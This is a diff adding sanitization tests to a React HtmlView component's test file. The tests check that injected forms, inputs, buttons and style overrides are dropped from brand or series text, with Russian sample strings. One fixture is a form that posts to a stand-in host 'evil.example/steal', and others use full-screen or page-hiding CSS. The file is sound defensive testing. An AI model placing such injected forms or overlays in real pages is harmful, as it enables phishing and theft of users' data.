@@ -29,6 +29,20 @@ describe("HtmlView", () => {
   });
 });
 
+describe("HtmlView in the app's own document", () => {
+  it.each([
+    ["a form", '<form action="https://evil.example/steal"><p>Анкета</p></form>', "form"],
+    ["an input", '<input name="phone" value="+7">', "input"],
+    ["a button", "<button>Получить подарок</button>", "button"],
+    ["a style sheet", "<style>body{display:none}</style>", "style"],
+    ["a style attribute", '<p style="position:fixed;inset:0">Поверх всего</p>', "[style]"],
+  ])("drops %s of a brand or series text", (_, html, selector) => {
+    const { container } = render(<HtmlView launcher={new FakeUrlLauncher()} html={html} />);
+    // The view's own box carries its margins; what it shows lies inside.
+    expect(container.firstElementChild!.querySelector(selector)).toBeNull();
+  });
+});
+
 describe("SeriesBanner", () => {
   it.each([
     [1, "1 товар"],
